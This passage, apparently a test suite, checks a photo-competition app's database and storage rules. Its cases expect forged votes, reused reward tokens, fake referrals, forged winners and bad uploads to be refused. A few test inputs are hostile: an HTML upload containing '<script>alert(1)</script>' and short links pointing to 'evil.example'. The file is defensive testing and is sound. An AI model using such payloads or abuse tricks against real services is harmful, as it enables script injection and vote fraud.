    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('newcomer'))), 121, 'votes'),
  },
  {
    name: 'a banned account enters',
    actor: 'banned',
    expect: 'refused',
    because: 'banned',
    run: (s) => s.set('participants', entryOf(s), entryFields(s, { thumb: 'x', original: 'y' })),
  },
  { name: 'no account enters', actor: 'anonymous', expect: 'refused', run: (s) => s.set('participants', 'x-c1', { votes: 0 }) },
  {
    name: 'a signed-in account reads the entries of a competition',
    actor: 'other',
    expect: 'allowed',
    run: (s) => s.query({ collection: 'participants', where: { field: 'competitionId', equals: CURRENT } }),
  },
  {
    name: 'a signed-in account reads the top entries of the current competition as a window',
    actor: 'other',
    expect: 'allowed',
    run: async (s, w) => {
      const docs = await s.query({
        collection: 'participants',
        where: { field: 'competitionId', equals: CURRENT },
        orderByDesc: 'votes',
        limit: 50,
      });
      expectEqual(docs.map((d) => d.participantId).join(), [w.as('owner').identifier, s.identifier].join(), 'the window');
    },
  },
  {
    name: 'a signed-in account counts the entries before its own',
    actor: 'other',
    expect: 'allowed',
    run: async (s) => expectEqual(await s.countBefore(entriesOf(CURRENT), { id: entryOf(s), value: 1 }), 1, 'entries before'),
  },
  {
    name: 'no account counts entries',
    actor: 'anonymous',
    expect: 'refused',
    run: (s, w) => s.countBefore(entriesOf(CURRENT), { id: entryOf(w.as('other')), value: 1 }),
  },
  {
    name: "another account counts the owner's voter records",
    actor: 'other',
    expect: 'refused',
    run: (s, w) =>
      s.countBefore(
        { collection: 'voters', where: { field: 'voterId', equals: w.as('owner').uid }, orderByDesc: 'nextVote' },
        { id: 'x', value: 0 },
      ),
  },
  {
    name: 'votes set by hand',
    actor: 'owner',
    expect: 'refused',
    because: 'like or a credit',
    run: (s) => s.update('participants', entryOf(s), { votes: 1000 }),
  },
  {
    name: 'votes increased without a like or a credit',
    actor: 'owner',
    expect: 'refused',
    because: 'like or a credit',
    run: (s, w) => s.update('participants', entryOf(w.as('other')), { votes: new Increment(1) }),
  },
  {
    name: "a new account adds +1 to another's entry twenty times",
    actor: 'newcomer',
    expect: 'refused',
    because: 'like or a credit',
    run: async (s, w) => {
      for (let i = 0; i < 20; i++) await s.update('participants', entryOf(w.as('other')), { votes: new Increment(1) });
    },
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('other'))), 1, 'votes'),
  },

  // participants: photo addresses
  {
    name: 'an entry with the download addresses of its own two uploads',
    actor: 'newcomer',
    expect: 'allowed',
    run: async (s) => s.set('participants', entryOf(s), entryFields(s, await uploads(s))),
  },
  {
    name: "an entry with the cloud's relative download addresses",
    actor: 'newcomer',
    expect: 'allowed',
    needs: ['files'],
    run: async (s) => {
      const { thumb, original } = await uploads(s);
      await s.set('participants', entryOf(s), entryFields(s, { thumb: new URL(thumb).pathname, original: new URL(original).pathname }));
    },
  },
  ...FORGED_ADDRESSES.map(([how, forge, needs]): Case => ({
    name: `an entry whose full photo address is ${how}`,
    actor: 'newcomer',
    expect: 'refused',
    because: 'own objects',
    needs,
    run: async (s) => {
      const photos = await uploads(s);
      await s.set('participants', entryOf(s), entryFields(s, { ...photos, original: forge(photos.original) }));
    },
    after: async (w) => expectEqual(await w.peek('participants', entryOf(w.as('newcomer'))), undefined, 'entry'),
  })),
  {
    name: 'an entry showing its thumbnail as the full photo',
    actor: 'newcomer',
    expect: 'refused',
    because: 'own objects',
    run: async (s) => {
      const { thumb } = await uploads(s);
      await s.set('participants', entryOf(s), entryFields(s, { thumb, original: thumb }));
    },
  },
  {
    name: 'an entry showing its own photos of another competition',
    actor: 'newcomer',
    expect: 'refused',
    because: 'own objects',
    // Photos go up only while their competition runs: a second running competition has them.
    setup: (w) => w.seed('competitions', 'c2', { status: 'current', competitionId: 'c2', endDate: Timestamp.fromMicros(w.now() + DAY) }),
    run: async (s) => s.set('participants', entryOf(s), entryFields(s, await uploads(s, 'c2'))),
  },

  // likes
  {
    name: 'a like as the app makes it',
    actor: 'owner',
    expect: 'allowed',
    run: (s, w) => like(s, w, entryOf(w.as('other'))),
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('other'))), 2, 'votes'),
  },
  {
    name: 'a second like within 5 hours',
    actor: 'owner',
    expect: 'refused',
    because: 'not due yet',
    run: async (s, w) => {
      await like(s, w, entryOf(w.as('other')));
      await like(s, w, entryOf(s));
    },
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 3, 'votes'),
  },
  {
    name: 'a like while the stored wait ends within the tolerance',
    actor: 'owner',
    expect: 'allowed',
    setup: (w) => w.seed('voters', w.as('owner').uid, { voterId: w.as('owner').uid, nextVote: Timestamp.fromMicros(w.now() + 4 * MINUTE) }),
    run: (s, w) => like(s, w, entryOf(w.as('other'))),
  },
  {
    name: 'a like from a phone clock 4 minutes slow, which sets the next like 4 minutes short of 5 hours',
    actor: 'owner',
    expect: 'allowed',
    run: (s, w) => s.batch(likeBatch(s, entryOf(w.as('other')), w.now() + 5 * HOUR - 4 * MINUTE)),
  },
  {
    // Taken at both ends the tolerance would let a script like every 4 h 40 min.
    name: 'a like 9 minutes before the wait ends that sets the next like 9 minutes short of 5 hours',
    actor: 'owner',
    expect: 'refused',
    setup: (w) => w.seed('voters', w.as('owner').uid, { voterId: w.as('owner').uid, nextVote: Timestamp.fromMicros(w.now() + 9 * MINUTE) }),
    run: (s, w) => s.batch(likeBatch(s, entryOf(w.as('other')), w.now() + 5 * HOUR - 9 * MINUTE)),
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('other'))), 1, 'votes'),
  },
  {
    name: 'a like that sets the next like only one hour ahead',
    actor: 'owner',
    expect: 'refused',
    because: '5 hours ahead',
    run: (s, w) => s.batch(likeBatch(s, entryOf(w.as('other')), w.now() + HOUR)),
  },
  {
    name: 'a like that adds 2',
    actor: 'owner',
    expect: 'refused',
    run: (s, w) => {
      const [entry, voter] = likeBatch(s, entryOf(w.as('other')), w.now() + 5 * HOUR);
      return s.batch([{ kind: 'update', collection: entry.collection, id: entry.id, data: { votes: new Increment(2) } }, voter]);
    },
  },
  {
    name: 'one move of nextVote with +1 on three entries in one batch',
    actor: 'owner',
    expect: 'refused',
    setup: async (w) => {
      const third = { identifier: 'f'.repeat(32) } as Session;
      await w.seed(
        'participants',
        entryOf(third),
        entryFields(third, { thumb: 'https://files.invalid/t', original: 'https://files.invalid/o' }),
      );
    },
    run: async (s, w) => {
      const ids = [entryOf(w.as('other')), entryOf(s), `${'f'.repeat(32)}-${CURRENT}`];
      const [, voter] = likeBatch(s, ids[0], w.now() + 5 * HOUR);
      return s.batch([
        ...ids.map((id): Write => ({ kind: 'update', collection: 'participants', id, data: { votes: new Increment(1) } })),
        voter,
      ]);
    },
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('other'))), 1, 'votes'),
  },
  {
    name: 'one move of nextVote with +1 twice on the same entry in one batch',
    actor: 'owner',
    expect: 'refused',
    run: (s, w) => {
      const [entry, voter] = likeBatch(s, entryOf(w.as('other')), w.now() + 5 * HOUR);
      return s.batch([entry, entry, voter]);
    },
  },
  {
    name: "a like that sets another account's nextVote",
    actor: 'owner',
    expect: 'refused',
    run: (s, w) => s.batch(likeBatch(w.as('other'), entryOf(w.as('other')), w.now() + 5 * HOUR)),
  },
  {
    name: 'a banned account likes',
    actor: 'banned',
    expect: 'refused',
    because: 'banned',
    run: (s, w) => like(s, w, entryOf(w.as('owner'))),
  },
  {
    name: 'no account likes',
    actor: 'anonymous',
    expect: 'refused',
    // It has no uid of its own, so it names an account's voter record; the rules must refuse it, not the client.
    run: (s, w) => s.batch(likeBatch({ uid: w.as('other').uid } as Session, entryOf(w.as('owner')), w.now() + 5 * HOUR)),
  },

  // counts freeze at the end
  {
    name: 'a like in the last minute of the competition',
    actor: 'other',
    expect: 'allowed',
    setup: (w) => currentEndsIn(w, MINUTE),
    run: (s, w) => like(s, w, entryOf(w.as('owner'))),
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 4, 'votes'),
  },
  {
    name: 'a like for an entry of a finished competition',
    actor: 'other',
    expect: 'refused',
    because: 'while it runs',
    run: (s, w) => like(s, w, entryOf(w.as('owner'), ENDED)),
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'), ENDED)), 10, 'votes'),
  },
  {
    name: 'a like five minutes after the end, within the phone-clock tolerance',
    actor: 'other',
    expect: 'refused',
    because: 'while it runs',
    setup: (w) => currentEndsIn(w, -5 * MINUTE),
    run: (s, w) => like(s, w, entryOf(w.as('owner'))),
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 3, 'votes'),
  },
  {
    name: 'a video credit for an entry of a finished competition',
    actor: 'other',
    expect: 'refused',
    because: 'while it runs',
    run: async (s, w) => s.batch(videoCredit(s, entryOf(w.as('owner'), ENDED), await s.rewardToken())),
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'), ENDED)), 10, 'votes'),
  },
  {
    name: 'a video credit after the current competition ended',
    actor: 'other',
    expect: 'refused',
    because: 'while it runs',
    setup: (w) => currentEndsIn(w, -MINUTE),
    run: async (s, w) => s.batch(videoCredit(s, entryOf(w.as('owner')), await s.rewardToken())),
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 3, 'votes'),
  },
  {
    name: "a referred account's credit for its referrer after the end",
    actor: 'other',
    expect: 'refused',
    because: 'while it runs',
    setup: (w) => currentEndsIn(w, -MINUTE),
    run: async (s, w) => s.batch(videoCredit(s, entryOf(w.as('owner')), await s.rewardToken(), 'referrer')),
  },

  // video credits and rewardClaims
  {
    name: 'a video credit with a fresh token, as the app makes it',
    actor: 'owner',
    expect: 'allowed',
    clientCredit: true,
    run: async (s, w) => s.batch(videoCredit(s, entryOf(w.as('other')), await s.rewardToken())),
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('other'))), 2, 'votes'),
  },
  {
    name: 'a video credit without a token',
    actor: 'owner',
    expect: 'refused',
    needs: ['rewardTokens'],
    run: (s, w) => s.batch([videoCredit(s, entryOf(w.as('other')), 'x')[0]]),
  },
  {
    name: 'a video credit with a made-up token',
    actor: 'owner',
    expect: 'refused',
    because: 'no reward token',
    needs: ['rewardTokens'],
    run: (s, w) => s.batch(videoCredit(s, entryOf(w.as('other')), 'f'.repeat(40))),
  },
  {
    name: 'a video credit with a used token',
    actor: 'owner',
    expect: 'refused',
    clientCredit: true,
    because: 'used already',
    run: async (s, w) => {
      const token = await s.rewardToken();
      await s.batch(videoCredit(s, entryOf(w.as('other')), token));
      await s.batch(videoCredit(s, entryOf(w.as('other')), token));
    },
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('other'))), 2, 'votes'),
  },
  {
    name: "a video credit with another account's token",
    actor: 'other',
    expect: 'refused',
    because: 'no reward token',
    needs: ['rewardTokens'],
    run: async (s, w) => s.batch(videoCredit(s, entryOf(s), await w.as('owner').rewardToken())),
  },
  {
    name: "the referred account's video credit for its referrer",
    actor: 'other',
    expect: 'allowed',
    clientCredit: true,
    run: async (s, w) => {
      const token = await s.rewardToken();
      await s.batch(videoCredit(s, entryOf(w.as('owner')), token, 'viewed'));
      await s.batch(videoCredit(s, entryOf(w.as('owner')), token, 'referrer'));
    },
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 5, 'votes'),
  },
  {
    name: 'a referrer credit from an account that was not referred',
    actor: 'owner',
    expect: 'refused',
    because: 'referrer',
    run: async (s, w) => s.batch(videoCredit(s, entryOf(w.as('other')), await s.rewardToken(), 'referrer')),
  },
  {
    name: 'a reward claim on its own',
    actor: 'owner',
    expect: 'refused',
    because: 'only with its video credit',
    run: async (s, w) => s.batch([videoCredit(s, entryOf(w.as('other')), await s.rewardToken())[1]]),
  },

  // referral credits and referralCredits
  {
    name: 'a referral credit at registration, as the app makes it',
    actor: 'newcomer',
    expect: 'allowed',
    clientCredit: true,
    run: (s, w) => s.batch(registration(s, w.as('owner').identifier)),
    after: async (w) => {
      expectEqual(await votesOf(w, entryOf(w.as('owner'))), 103, 'votes');
      expectEqual((await w.peek('users', w.as('newcomer').uid))?.referredby, w.as('owner').identifier, 'referredby');
    },
  },
  {
    name: 'a referral credit after registration',
    actor: 'newcomer',
    expect: 'refused',
    because: 'only at registration',
    setup: (w) => w.seed('users', w.as('newcomer').uid, userFields(w.as('newcomer'), w.as('owner').identifier)),
    run: (s, w) => s.batch(referralCredit(s, w.as('owner').identifier)),
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 3, 'votes'),
  },
  {
    name: 'a referral credit with a user record of an account registered before',
    actor: 'other',
    expect: 'refused',
    because: 'only at registration',
    run: (s, w) => s.batch(registration(s, w.as('owner').identifier)),
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 3, 'votes'),
  },
  {
    name: 'a second referral credit',
    actor: 'newcomer',
    expect: 'refused',
    clientCredit: true,
    because: 'given already',
    run: async (s, w) => {
      await s.batch(registration(s, w.as('owner').identifier));
      await s.batch(registration(s, w.as('owner').identifier));
    },
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 103, 'votes'),
  },
  {
    name: 'a referral credit to someone who is not the referrer',
    actor: 'newcomer',
    expect: 'refused',
    because: 'referrer in your own user record',
    run: (s, w) => s.batch([registration(s, w.as('owner').identifier)[0], ...referralCredit(s, w.as('other').identifier)]),
    after: async (w) => expectEqual(await w.peek('users', w.as('newcomer').uid), undefined, 'user record'),
  },
  {
    name: 'a referral credit to the own entry of a device that names itself as referrer',
    actor: 'newcomer',
    expect: 'refused',
    because: 'referrer',
    setup: async (w) => {
      const s = w.as('newcomer');
      await w.seed('participants', entryOf(s), entryFields(s, { thumb: 'https://files.invalid/t', original: 'https://files.invalid/o' }));
    },
    run: (s) => s.batch(registration(s, s.identifier)),
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('newcomer'))), 0, 'votes'),
  },
  {
    name: 'a referral credit outside the referral competition',
    actor: 'newcomer',
    expect: 'refused',
    because: 'referral competition',
    run: (s, w) => s.batch(registration(s, w.as('owner').identifier, entryOf(w.as('owner'), ENDED))),
  },
  {
    name: 'a referral credit after the referral competition ended',
    actor: 'newcomer',
    expect: 'refused',
    because: 'while it runs',
    setup: (w) => currentEndsIn(w, -MINUTE),
    run: (s, w) => s.batch(registration(s, w.as('owner').identifier)),
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 3, 'votes'),
  },
  {
    name: 'a referrer credit from an account that names itself as referrer',
    actor: 'owner',
    expect: 'refused',
    because: 'own referrer',
    setup: (w) => w.seed('users', w.as('owner').uid, userFields(w.as('owner'), w.as('owner').identifier)),
    run: async (s) => s.batch(videoCredit(s, entryOf(s), await s.rewardToken(), 'referrer')),
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 3, 'votes'),
  },

  // pastWinners
  {
    name: 'the winners of an ended competition archived as the app does',
    actor: 'other',
    clientArchive: true,
    expect: 'allowed',
    run: async (s, w) => {
      await s.set('pastWinners', `${ENDED}---1`, winnerFields((await w.peek('participants', entryOf(w.as('owner'), ENDED)))!, 1));
      await s.set('pastWinners', `${ENDED}---2`, winnerFields((await w.peek('participants', entryOf(w.as('other'), ENDED)))!, 2));
    },
  },
  {
    name: 'a forged winner with more votes than its entry',
    actor: 'other',
    clientArchive: true,
    expect: 'refused',
    because: 'equal the entry',
    run: async (s, w) =>
      s.set('pastWinners', `${ENDED}---1`, { ...winnerFields((await w.peek('participants', entryOf(s, ENDED)))!, 1), votes: 999 }),
  },
  {
    name: 'a forged first place for the second entry',
    actor: 'other',
    clientArchive: true,
    expect: 'refused',
    because: 'place',
    needs: ['rankCheck'],
    run: async (s, w) => s.set('pastWinners', `${ENDED}---1`, winnerFields((await w.peek('participants', entryOf(s, ENDED)))!, 1)),
  },
  {
    name: 'the second entry at its place with the first rank',
    actor: 'other',
    clientArchive: true,
    expect: 'refused',
    because: 'rank',
    needs: ['rankCheck'],
    run: async (s, w) => s.set('pastWinners', `${ENDED}---2`, winnerFields(await endedEntry(w, 'other'), 1)),
  },
  {
    name: 'the first entry archived again under another number',
    actor: 'owner',
    clientArchive: true,
    expect: 'refused',
    because: 'place',
    needs: ['rankCheck'],
    setup: async (w) => w.seed('pastWinners', `${ENDED}---1`, winnerFields(await endedEntry(w, 'owner'), 1)),
    run: async (s, w) => s.set('pastWinners', `${ENDED}---3`, winnerFields(await endedEntry(w, 'owner'), 1)),
  },
  {
    name: 'the second place archived as number 1',
    actor: 'other',
    clientArchive: true,
    expect: 'refused',
    because: 'place',
    run: async (s, w) => s.set('pastWinners', `${ENDED}---1`, winnerFields(await endedEntry(w, 'other'), 2)),
  },
  {
    name: 'the same winners archived by a second phone',
    actor: 'other',
    clientArchive: true,
    expect: 'allowed',
    setup: async (w) => w.seed('pastWinners', `${ENDED}---1`, winnerFields(await endedEntry(w, 'owner'), 1)),
    run: async (s, w) => s.set('pastWinners', `${ENDED}---1`, winnerFields(await endedEntry(w, 'owner'), 1)),
  },
  {
    name: 'winners archived five seconds before the end',
    actor: 'owner',
    clientArchive: true,
    expect: 'refused',
    because: 'ended',
    setup: (w) => currentEndsIn(w, 5_000_000),
    run: async (s, w) => s.set('pastWinners', `${CURRENT}---1`, winnerFields((await w.peek('participants', entryOf(s)))!, 1)),
  },
  {
    name: 'winners archived while the competition runs',
    actor: 'owner',
    clientArchive: true,
    expect: 'refused',
    because: 'ended',
    run: async (s, w) => s.set('pastWinners', `${CURRENT}---1`, winnerFields((await w.peek('participants', entryOf(s)))!, 1)),
  },
  ...(
    [
      ['ends in 24 hours 59 minutes', 24 * HOUR + 59 * MINUTE, 'allowed'],
      ['ended 59 minutes ago', -59 * MINUTE, 'allowed'],
      ['ends in 25 hours 1 minute', 25 * HOUR + MINUTE, 'refused'],
      ['ended 1 hour 1 minute ago', -(HOUR + MINUTE), 'refused'],
      ['ends in 3 days', 3 * DAY, 'refused'],
    ] as const
  ).map(([when, left, expect]): Case => ({
    name: `last week's winner marked past while the current competition ${when}`,
    actor: 'owner',
    clientArchive: true,
    expect,
    because: '25 hours',
    setup: async (w) => {
      await currentEndsIn(w, left);
      await w.seed('pastWinners', `${ENDED}---1`, winnerFields(await endedEntry(w, 'owner'), 1));
    },
    run: (s) => s.update('pastWinners', `${ENDED}---1`, { status: 'past' }),
  })),
  {
    name: "the current competition's own new winner marked past",
    actor: 'other',
    clientArchive: true,
    expect: 'refused',
    because: 'own winners',
    setup: async (w) => {
      await currentEndsIn(w, -30 * MINUTE);
      await w.seed('pastWinners', `${CURRENT}---1`, winnerFields((await w.peek('participants', entryOf(w.as('owner'))))!, 1));
    },
    run: (s) => s.update('pastWinners', `${CURRENT}---1`, { status: 'past' }),
    after: async (w) => expectEqual((await w.peek('pastWinners', `${CURRENT}---1`))?.status, 'lastweek', 'status'),
  },
  {
    name: 'an archived winner whose votes are changed',
    actor: 'owner',
    clientArchive: true,
    expect: 'refused',
    because: 'only its status',
    setup: async (w) =>
      w.seed('pastWinners', `${ENDED}---1`, winnerFields((await w.peek('participants', entryOf(w.as('owner'), ENDED)))!, 1)),
    run: (s) => s.update('pastWinners', `${ENDED}---1`, { votes: 5000 }),
  },
  {
    name: 'a superseded winner brought back',
    actor: 'owner',
    clientArchive: true,
    expect: 'refused',
    setup: async (w) =>
      w.seed('pastWinners', `${ENDED}---1`, winnerFields((await w.peek('participants', entryOf(w.as('owner'), ENDED)))!, 1, 'past')),
    run: async (s, w) =>
      s.set('pastWinners', `${ENDED}---1`, winnerFields((await w.peek('participants', entryOf(w.as('owner'), ENDED)))!, 1)),
  },
  {
    name: "a signed-in account reads last week's winners",
    actor: 'other',
    expect: 'allowed',
    run: (s) => s.query({ collection: 'pastWinners', where: { field: 'status', equals: 'lastweek' } }),
  },
  {
    name: 'a banned account archives winners',
    actor: 'banned',
    clientArchive: true,
    expect: 'refused',
    because: 'banned',
    run: (s) => s.update('pastWinners', `${ENDED}---1`, { status: 'past' }),
  },

  // contacts
  {
    name: 'the owner writes the contact of its entry',
    actor: 'owner',
    expect: 'allowed',
    run: (s) => s.set('contacts', entryOf(s), { participantId: s.identifier, mobileNo: '03001234567', emailId: '' }),
  },
  {
    name: "another account writes the owner's contact",
    actor: 'other',
    expect: 'refused',
    because: "entry's owner",
    run: (s, w) => s.set('contacts', entryOf(w.as('owner')), { participantId: w.as('owner').identifier, mobileNo: '0300', emailId: '' }),
  },
  {
    name: 'the owner reads its contact',
    actor: 'owner',
    expect: 'refused',
    because: 'no client',
    run: (s) => s.get('contacts', entryOf(s)),
  },

  // feedback
  {
    name: 'feedback as the app sends it',
    actor: 'owner',
    expect: 'allowed',
    run: (s) => s.set('feedback', `${s.identifier}-Cra`, { uid: s.identifier, subject: 'Crash report', message: 'It stops' }),
  },
  {
    name: "feedback under another device's identifier",
    actor: 'owner',
    expect: 'refused',
    because: 'your own identifier',
    run: (s, w) => s.set('feedback', `${w.as('other').identifier}-Cra`, { uid: w.as('other').identifier, subject: 'Crash', message: 'x' }),
  },
  {
    name: 'feedback with a message of 5,000 characters',
    actor: 'owner',
    expect: 'allowed',
    run: (s) => s.set('feedback', `${s.identifier}-Lon`, { uid: s.identifier, subject: 'Long', message: longText(5000) }),
  },
  {
    name: 'an account reads feedback',
    actor: 'owner',
    expect: 'refused',
    because: 'no client',
    run: (s) => s.get('feedback', `${s.identifier}-Cra`),
  },
  {
    name: 'a banned account sends feedback',
    actor: 'banned',
    expect: 'refused',
    because: 'banned',
    run: (s) => s.set('feedback', `${s.identifier}-Cra`, { uid: s.identifier, subject: 'Crash', message: 'x' }),
  },

  // records kept by the cloud only
  {
    name: 'an account reads the issued reward tokens',
    actor: 'owner',
    expect: 'refused',
    needs: ['rewardTokens'],
    run: (s) => s.get('rewardTokens', 'x'),
  },
  {
    name: 'an account issues itself a reward token',
    actor: 'owner',
    expect: 'refused',
    run: (s, w) => s.set('rewardTokens', 'f'.repeat(40), { uid: s.uid, expiresAt: Timestamp.fromMicros(w.now() + DAY) }),
  },

  // files
  {
    name: 'an account stores its thumbnail before it enters',
    actor: 'newcomer',
    expect: 'allowed',
    needs: ['files'],
    run: (s) => s.putFile(`thumbnails-${CURRENT}/${s.identifier}-thumbnail4.jpg`, JPEG, 'image/jpeg'),
  },
  {
    name: "another account overwrites the owner's photo",
    actor: 'other',
    expect: 'refused',
    because: 'your own identifier',
    needs: ['files'],
    run: (s, w) => s.putFile(`originals-${CURRENT}/${w.as('owner').identifier}4.jpg`, JPEG, 'image/jpeg'),
  },
  {
    name: 'a file that is not an image',
    actor: 'owner',
    expect: 'refused',
    needs: ['files'],
    run: (s) => s.putFile(`originals-${CURRENT}/${s.identifier}4.jpg`, new TextEncoder().encode('<script>alert(1)</script>'), 'text/html'),
  },
  {
    name: 'a banned account stores a photo',
    actor: 'banned',
    expect: 'refused',
    needs: ['files'],
    run: (s) => s.putFile(`originals-${CURRENT}/${s.identifier}4.jpg`, JPEG, 'image/jpeg'),
  },
  {
    name: 'no account stores a photo',
    actor: 'anonymous',
    expect: 'refused',
    needs: ['files'],
    run: (s) => s.putFile(`originals-${CURRENT}/x4.jpg`, JPEG, 'image/jpeg'),
  },

  // short links
  {
    name: "a short link to the app's listing with the own identifier",
    actor: 'owner',
    expect: 'allowed',
    needs: ['links'],
    run: (s, w) => s.makeLink(w.listing(s.identifier)),
  },
  {
    name: "a short link with another device's identifier",
    actor: 'owner',
    expect: 'refused',
    because: 'own identifier',
    needs: ['links'],
    run: (s, w) => s.makeLink(w.listing(w.as('other').identifier)),
  },
  {
    name: 'a short link to another page',
    actor: 'owner',
    expect: 'refused',
    needs: ['links'],
    run: (s, w) => s.makeLink(w.listing(s.identifier).replace('/store/apps/details', '/evil')),
  },
  {
    name: "a short link to another app's listing",
    actor: 'owner',
    expect: 'refused',
    needs: ['links'],
    run: (s, w) => s.makeLink(w.listing(s.identifier).replace('id=com.kalvaro.app', 'id=com.other.app')),
  },
  {
    name: 'a short link to the listing path on another host',
    actor: 'owner',
    expect: 'refused',
    needs: ['links', 'linkDocuments'],
    run: (s, w) => s.makeLink(`https://evil.example${new URL(w.listing(s.identifier)).pathname}${new URL(w.listing(s.identifier)).search}`),
  },
  {
    name: "a short link to the own listing under a code that is not its target's",
    actor: 'owner',
    expect: 'refused',
    needs: ['links', 'linkDocuments'],
    run: (s, w) => s.set('links', 'AbCdEf012345', { target: w.listing(s.identifier), uid: s.identifier }),
  },
  {
    name: 'no account makes a short link',
    actor: 'anonymous',
    expect: 'refused',
    needs: ['links'],
    run: (s, w) => s.makeLink(w.listing('x')),
  },

  ...identityCases,
  // typed texts
  ...typedTexts.map(typedTextCase),
  ...controlCharacterCases(),

  // uploads: only the caller's two names, in the folders of the competition running by the server's clock
  ...uploadCases(),

  // feedback: a bounded number of documents per account
  ...feedbackBoundCases(),

  // reports, hidden entries and payouts
  ...moderationCases(),
  ...ledgerCases(),
  ...likeRecordCases(),
];

function moderationCases(): Case[] {
  const report = (s: Session, entryId: string, reason = 'adult', at = Date.now() * 1000): Fields => ({
    entryId,
    uid: s.uid,
    reason,
    at: Timestamp.fromMicros(at),
  });
  const sendReport = (s: Session, entryId: string, data = report(s, entryId)) => s.set('reports', reportId(entryId, s.uid), data);
  const ownerEntry = (w: World) => entryOf(w.as('owner'));
  /** The fixture's four entries, the reporter's own among them (nothing keeps one from reporting its own). */
  const reportedEntries = (w: World) => [CURRENT, ENDED].flatMap((cid) => [entryOf(w.as('owner'), cid), entryOf(w.as('other'), cid)]);
  /** The owner's current entry as the operator's tools move it: out of participants, into hiddenEntries. */
  const hidden = async (w: World, who: 'owner' | 'newcomer' = 'owner') => {
    const s = w.as(who);
    const entry =
      (await w.peek('participants', entryOf(s))) ??
      entryFields(s, { thumb: 'https://files.invalid/t', original: 'https://files.invalid/o' });
    await w.seed('hiddenEntries', entryOf(s), { ...entry, reason: 'Not your own photo', hiddenAt: Timestamp.fromMicros(w.now()) });
  };
  /** Reports the owner sent earlier, each of another entry, at the given age. */
  const sentBefore = (n: number, age: number) => async (w: World) => {
    const s = w.as('owner');
    for (let i = 0; i < n; i++) {
      const entryId = `${'e'.repeat(30)}${String(i).padStart(2, '0')}-${CURRENT}`;
      await w.seed('reports', reportId(entryId, s.uid), report(s, entryId, 'other', w.now() - age));
    }
  };
  const payout = (w: World) => ({
    competitionId: ENDED,
    place: 1,
    participantId: w.as('owner').identifier,
    paidAt: Timestamp.fromMicros(w.now() - HOUR),
  });
  const paid = async (w: World) => {
    await w.seed('pastWinners', `${ENDED}---1`, winnerFields(await endedEntry(w, 'owner'), 1));
    await w.seed('payouts', payoutId(ENDED, 1), payout(w));
    await w.seed('payoutRefs', payoutId(ENDED, 1), { ...payout(w), reference: 'EP-0042' });
  };
  return [
    // reports
    {
      name: 'reports of four photos as the app sends them, one for each reason',
      actor: 'other',
      expect: 'allowed',
      run: async (s, w) => {
        for (const [i, entry] of reportedEntries(w).entries()) await sendReport(s, entry, report(s, entry, REPORT_CODES[i]));
      },
      after: async (w) => {
        const other = w.as('other');
        for (const [i, entry] of reportedEntries(w).entries())
          expectEqual((await w.peek('reports', reportId(entry, other.uid)))?.reason, REPORT_CODES[i], 'reason');
      },
    },
    {
      name: 'a second report of the same photo by the same account, with another reason',
      actor: 'other',
      expect: 'refused',
      because: 'reported by you already',
      setup: (w) => sendReport(w.as('other'), ownerEntry(w)),
      run: (s, w) => sendReport(s, ownerEntry(w), report(s, ownerEntry(w), 'copyright')),
      after: async (w) => expectEqual((await w.peek('reports', reportId(ownerEntry(w), w.as('other').uid)))?.reason, 'adult', 'reason'),
    },
    {
      name: "a report under another account's uid, or under an id that is not entryId_uid",
      actor: 'other',
      expect: 'refused',
      because: 'your own uid',
      run: (s, w) => {
        const owner = w.as('owner');
        const entry = ownerEntry(w);
        return everyRefused([
          () => s.set('reports', reportId(entry, owner.uid), { ...report(s, entry), uid: owner.uid }),
          () => s.set('reports', reportId(entry, owner.uid), report(s, entry)),
          () => s.set('reports', reportId(entryOf(s), s.uid), report(s, entry)),
          () => s.set('reports', entry, report(s, entry)),
        ]);
      },
    },
    {
      name: 'a report of an entry that is not in the competition: hidden, or never sent',
      actor: 'other',
      expect: 'refused',
      because: 'in the competition',
      setup: (w) => hidden(w, 'newcomer'),
      run: (s, w) => everyRefused([() => sendReport(s, entryOf(w.as('newcomer'))), () => sendReport(s, `${'f'.repeat(32)}-${CURRENT}`)]),
    },
    {
      name: 'a report with a reason off the list, another field, or a time that is not now',
      actor: 'other',
      expect: 'refused',
      run: (s, w) => {
        const entry = ownerEntry(w);
        return everyRefused([
          () => sendReport(s, entry, report(s, entry, 'spam')),
          () => sendReport(s, entry, { ...report(s, entry), note: 'look' }),
          () => sendReport(s, entry, report(s, entry, 'adult', w.now() - HOUR)),
          () => sendReport(s, entry, report(s, entry, 'adult', w.now() + HOUR)),
          () => sendReport(s, entry, { ...report(s, entry), at: 'now' }),
        ]);
      },
    },
    {
      name: 'an account reads, lists or changes reports, its own among them',
      // An account that sends no report in any other case: Firestore's client answers a listener
      // from its cache first, and a report it wrote before would come back from there.
      actor: 'newcomer',
      expect: 'refused',
      setup: (w) => w.seed('reports', reportId(ownerEntry(w), w.as('newcomer').uid), report(w.as('newcomer'), ownerEntry(w))),
      run: (s, w) =>
        everyRefused([
          () => s.get('reports', reportId(ownerEntry(w), s.uid)),
          () => s.query({ collection: 'reports', where: { field: 'uid', equals: s.uid } }),
          () => s.update('reports', reportId(ownerEntry(w), s.uid), { reason: 'other' }),
        ]),
      after: async (w) => expectEqual((await w.peek('reports', reportId(ownerEntry(w), w.as('newcomer').uid)))?.reason, 'adult', 'reason'),
    },
    {
      name: 'an account deletes its report',
      actor: 'other',
      expect: 'refused',
      needs: ['deletes'],
